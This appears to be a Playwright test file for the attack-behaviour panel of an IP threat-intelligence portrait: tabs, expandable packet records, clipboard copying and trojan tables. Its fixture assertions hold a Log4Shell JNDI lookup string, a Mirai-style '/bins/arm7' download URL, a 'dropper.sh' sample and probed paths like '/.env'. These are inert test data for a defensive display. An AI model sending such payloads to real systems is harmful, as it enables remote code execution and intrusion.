/*
 * Exercises the behaviour part of the attack portrait: two levels of tabs, attack records that
 * expand, a detail sheet, the trojan tables and the empty lists. openPortrait takes an index that
 * decides which list is selected at the start, and the tests move on from there by tapping tabs.
 * Tabs are found by title and count together, so the fixture's numbers are checked along the way.
 * Copying is verified by reading the real clipboard, which is why permission is granted before
 * each test.
 */
import type { Locator, Page } from '@playwright/test';
import { QUERY_IPS } from '@dev/service/fixtures/queryIds';
import { shot } from './support/shot';
import { openPortrait } from './support/portrait';
import { expect, test } from './support/test';

const IP = QUERY_IPS.malicious;
// Opened at a list other than the scans, the page scrolls the behaviour header up to the bar.
const PENETRATION_INDEX = 1;

/**
 * The exact name includes the count, as in "扫描 860". A wrong number therefore shows up as a tab
 * that cannot be found.
 */
const tab = (page: Page, title: string) => page.getByTestId('attack-behavior').getByRole('tab', { name: title, exact: true });
const clipboardText = (page: Page) => page.evaluate(() => navigator.clipboard.readText());
// Brings a cell of a wide table into view sideways only: the portrait scrolls by its own
// controller, so the page must not be scrolled natively under it.
const tapInTable = async (target: Locator) => {
  // "nearest" leaves the vertical position alone when the cell is already fully in view in that
  // direction, while "center" moves the table sideways until the cell can be tapped.
  await target.evaluate((el) => el.scrollIntoView({ block: 'nearest', inline: 'center' }));
  await target.tap();
};

test.beforeEach(async ({ context }) => {
  // Without these grants the clipboard calls made inside the page could be refused, and the copy
  // checks would have nothing to read.
  await context.grantPermissions(['clipboard-read', 'clipboard-write']);
});

test('the behaviour tabs switch the lists', async ({ page }) => {
  await openPortrait(page, IP, PENETRATION_INDEX);
  // A category's count is the sum of its sub-tabs: 860 scans and 37 penetrations give 897. The
  // others add up the same way, 3 + 4 + 2 = 9 targets and 2 + 3 = 5 trojans.
  await expect(tab(page, '攻击手法 897')).toHaveAttribute('aria-selected', 'true');
  await expect(tab(page, '渗透攻击 37')).toHaveAttribute('aria-selected', 'true');
  const penetration = page.getByTestId('attack-method-penetration');
  await expect(penetration.getByText('漏洞利用', { exact: true })).toBeVisible();
  await expect(penetration.getByText('CVE-2021-44228')).toBeVisible();
  await expect(penetration.getByText('查看更多【每日攻击详情】')).toBeVisible();

  await tab(page, '扫描 860').tap();
  const scan = page.getByTestId('attack-method-scan');
  await expect(scan.getByText('端口扫描')).toBeVisible();
  await expect(scan.getByText('服务扫描')).toBeVisible();
  await expect(tab(page, '扫描 860')).toHaveAttribute('aria-selected', 'true');

  await tab(page, '攻击目标 9').tap();
  // Choosing a category also selects its first sub-tab, so no second tap is needed to see a list.
  await expect(tab(page, '访问链接 3')).toHaveAttribute('aria-selected', 'true');
  await expect(page.getByTestId('attack-target-access-url').getByTestId('attack-access-url')).toHaveText(['/admin', '/wp-login.php', '/.env']);
  await page.getByText('/.env', { exact: true }).tap();
  // Polled because writing to the clipboard is asynchronous and may finish after the tap has
  // returned.
  await expect.poll(() => clipboardText(page)).toBe('/.env');

  await tab(page, '攻击端口 4').tap();
  await expect(page.getByTestId('attack-target-attack-port').getByTestId('attack-target-chip')).toHaveText(['22', '23', '80', '3389']);
  await tab(page, '攻击应用 2').tap();
  await expect(page.getByTestId('attack-target-app-type').getByTestId('attack-target-chip')).toHaveText(['WordPress', 'OpenSSH']);
  await shot(page, 'portrait-behaviour-apps');

  await tab(page, '传播木马 5').tap();
  await expect(tab(page, '木马下载地址 2')).toHaveAttribute('aria-selected', 'true');
  await expect(page.getByTestId('attack-trojan-url')).toBeVisible();
  await tab(page, '相关样本 3').tap();
  await expect(page.getByTestId('attack-trojan-sample')).toBeVisible();

  // A tap on the chosen category starts it again at its first sub-tab.
  await tab(page, '传播木马 5').tap();
  await expect(tab(page, '木马下载地址 2')).toHaveAttribute('aria-selected', 'true');
});

test('a method record expands, copies its packet, and its sheet copies the code', async ({ page }) => {
  await openPortrait(page, IP, PENETRATION_INDEX);
  await tab(page, '扫描 860').tap();
  const scan = page.getByTestId('attack-method-scan');
  const record = scan.getByTestId('attack-method-record').filter({ hasText: '23/tcp' });
  // The packet box is not in the page until the record is opened, so its later presence shows that
  // the tap on the head worked.
  await expect(record.getByTestId('attack-method-packet-box')).toHaveCount(0);
  await record.getByTestId('attack-method-record-head').tap();
  const box = record.getByTestId('attack-method-packet-box');
  await expect(box.getByText('最新攻击包详情')).toBeVisible();
  // The packet shows as one line of JSON text, its line break escaped.
  await expect(box.getByText('"root\\nadmin"', { exact: true })).toBeVisible();
  await box.getByTestId('attack-method-copy').tap();
  // The doubled backslash in the source stands for one, so the clipboard must hold a backslash
  // followed by n and not a real line break. The surrounding quotes are copied too.
  await expect.poll(() => clipboardText(page)).toBe('"root\\nadmin"');
  await shot(page, 'portrait-behaviour-scan-expanded');

  await box.getByTestId('attack-method-packet').tap();
  const sheet = page.getByTestId('attack-method-detail-sheet');
  await expect(sheet.getByText(IP, { exact: true })).toBeVisible();
  await expect(sheet.getByText('攻击手法: 扫描')).toBeVisible();
  await expect(sheet.getByText('端口扫描')).toBeVisible();
  // The sheet copies the same text as the record did. Without overwriting the clipboard first, the
  // check below would pass on the earlier copy.
  await page.evaluate(() => navigator.clipboard.writeText(''));
  await sheet.getByText('复制代码').tap();
  await expect.poll(() => clipboardText(page)).toBe('"root\\nadmin"');
  await shot(page, 'portrait-behaviour-method-sheet');
  await sheet.getByTestId('yov-app-bar-leading').tap();
  await expect(sheet).toHaveCount(0);

  // The record stays open across a switch of lists.
  await tab(page, '渗透攻击 37').tap();
  const penetration = page.getByTestId('attack-method-penetration');
  await penetration.getByTestId('attack-method-record-head').tap();
  await penetration.getByTestId('attack-method-copy').tap();
  // In a single-quoted string the ${ is plain text and nothing is inserted. The double quotes
  // belong to the packet's JSON text.
  await expect.poll(() => clipboardText(page)).toBe('"${jndi:ldap://x/a}"');
  await tab(page, '扫描 860').tap();
  await expect(page.getByTestId('attack-method-scan').getByTestId('attack-method-record').filter({ hasText: '23/tcp' }).getByTestId('attack-method-packet-box')).toBeVisible();
});

test('the trojan tables show "--" for missing cells and copy a row\'s SHA-256', async ({ page }) => {
  // The index runs on across the categories: 0 and 1 are the attack methods, 2 to 4 the targets,
  // and 5 the trojan download addresses.
  await openPortrait(page, IP, 5);
  const urls = page.getByTestId('attack-trojan-url');
  await expect(urls.getByRole('columnheader')).toHaveText(['URL', '发现时间', '样本', 'URL多引擎检出', 'URL威胁等级']);
  // Rows count from 0, so this is the second one. The locator yields all its cells, and the array
  // below compares them in the order of the column headers.
  const second = urls.locator('[role="cell"][data-row="1"]');
  await expect(second).toHaveText([`http://${IP}/bins/arm7`, '--', '--', '0/90', '未知']);
  // A row without a sample hash offers nothing to copy, so the button is absent.
  await expect(second.getByTestId('attack-trojan-copy')).toHaveCount(0);
  await shot(page, 'portrait-behaviour-trojan-urls');
  // The first row does have a hash. The fixture uses one letter repeated 64 times, the length of a
  // SHA-256 in hexadecimal.
  await tapInTable(urls.locator('[role="cell"][data-row="0"]').getByTestId('attack-trojan-copy'));
  await expect.poll(() => clipboardText(page)).toBe('a'.repeat(64));

  await tab(page, '相关样本 3').tap();
  const samples = page.getByTestId('attack-trojan-sample');
  await expect(samples.getByRole('columnheader')).toHaveText(['文件名称', '文件类型', '扫描时间', 'SHA256', '多引擎检出', '木马家族和类型', '威胁等级']);
  const dropper = samples.locator('[role="cell"][data-row="2"]');
  // No scan time, no detections and no family: "--", a red "-" and "-" (its type alone is not shown).
  await expect(dropper).toHaveText(['dropper.sh', 'SH', '--', 'b'.repeat(64), '-', '-', '可疑']);
  // Cell 4 is the fifth column, the detections. The colour is the same red, #E62E2E, that the
  // malicious report's bar carries.
  await expect(dropper.nth(4).locator('span').first()).toHaveCSS('color', 'rgb(230, 46, 46)');
  // Three samples but two family labels: the dropper's cell holds a bare "-" without a label.
  await expect(samples.getByTestId('attack-trojan-family')).toHaveText(['Mirai', 'Mirai']);
  await tapInTable(dropper.getByTestId('attack-trojan-copy'));
  await expect.poll(() => clipboardText(page)).toBe('b'.repeat(64));
  await shot(page, 'portrait-behaviour-trojan-samples');
  // The header stays pinned under the bar all along.
  await expect(tab(page, '相关样本 3')).toBeInViewport();
});

test('a portrait without behaviours shows each list empty above its foot', async ({ page }) => {
  // Index 3 is the attacked ports. Starting there shows that an index still picks its tab when the
  // counts are 0.
  await openPortrait(page, QUERY_IPS.safe, 3);
  await expect(tab(page, '攻击端口 0')).toHaveAttribute('aria-selected', 'true');
  const ports = page.getByTestId('attack-target-attack-port');
  await expect(ports.getByText('暂无攻击端口数据')).toBeVisible();
  await expect(ports.getByText('查看更多【每日攻击详情】')).toBeVisible();
  await tab(page, '传播木马 0').tap();
  await expect(page.getByTestId('attack-trojan-url').getByText('暂无木马下载地址数据')).toBeVisible();
  // An empty list leaves out the table altogether, so no column headers remain above the message.
  await expect(page.getByTestId('attack-trojan-url').getByRole('table')).toHaveCount(0);
});
